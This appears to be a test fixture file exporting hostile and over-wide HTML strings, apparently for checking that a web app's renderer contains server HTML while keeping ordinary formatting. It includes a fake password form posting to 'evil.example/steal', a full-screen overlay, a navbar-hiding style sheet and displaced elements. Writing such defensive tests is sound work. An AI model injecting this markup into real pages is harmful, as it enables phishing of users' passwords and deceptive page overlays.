// Server HTML that tries to leave its place: a layer over the whole app, a fake password
// form, a style sheet for the app, moved and pulled elements; and content wider than a phone.
// The ordinary formatting among it must survive.

export const HOSTILE_HTML = [
  '<div class="overlay" style="position:fixed;inset:0;z-index:99999;background:rgb(200,0,0);color:#fff">服务器的图层</div>',
  '<form action="https://evil.example/steal"><input placeholder="请输入密码" type="password"><select><option>选项</option></select><textarea>备注</textarea><button>登录</button></form>',
  '<style>.vp-navbar{display:none!important}</style>',
  '<p class="moved" style="transform:translate(0,-600px);color:rgb(0,128,0)">上移的段落</p>',
  '<p class="pulled" style="margin-top:-900px;text-align:center">被拉上去的段落</p>',
  '<span class="sticky" style="position:sticky;top:0;z-index:50">粘住的字</span>',
  '<p><b>加粗</b> <span style="color:rgb(0,0,255)">蓝色</span> <a href="https://example.com/">链接</a></p>',
  '<p style="text-align:right">靠右</p>',
  '<ul><li>第一项</li><li>第二项</li></ul>',
].join('')

const cells = Array.from({ length: 40 }, (_, i) => `<td>第${i + 1}格</td>`).join('')
export const WIDE_HTML = [
  `<table class="wide-table"><tr>${cells}</tr></table>`,
  `<pre class="wide-pre">${'节拍'.repeat(100)}</pre>`,
  '<div class="wide-div" style="width:2000px">很宽的块</div>',
  '<p>宽内容之后的正文。</p>',
].join('')
